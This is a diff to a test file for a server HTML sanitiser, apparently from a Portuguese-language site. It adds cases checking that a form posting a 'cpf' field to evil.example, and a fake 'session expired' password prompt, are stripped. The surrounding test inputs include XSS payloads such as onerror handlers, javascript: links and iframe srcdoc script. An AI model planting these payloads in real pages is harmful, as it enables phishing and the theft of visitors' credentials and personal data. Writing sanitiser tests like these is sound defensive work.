@@ -15,7 +15,12 @@ describe('the server HTML sanitiser', () => {
     ['<img src="x.png" onerror="window.hacked = 1">', '[onerror]'],
     ['<div onclick="steal()" onmouseover="steal()">texto</div>', '[onclick], [onmouseover]'],
     ['<a href="javascript:steal()">clique</a>', 'a[href]'],
-    ['<form action="https://evil.example/"><input name="cpf"></form>', 'form'],
+    ['<form action="https://evil.example/"><input name="cpf"></form>', 'form, input'],
+    [
+      '<p>Sessão expirada</p><input type="password" name="senha"><textarea></textarea>' +
+        '<select><option>1</option></select><button>Entrar</button>',
+      'input, textarea, select, button',
+    ],
     ['<iframe src="javascript:alert(1)"></iframe>', 'iframe'],
     ['<iframe src="http://video.example/embed"></iframe>', 'iframe'],
     ['<iframe srcdoc="<script>parent.steal()</script>"></iframe>', 'iframe'],
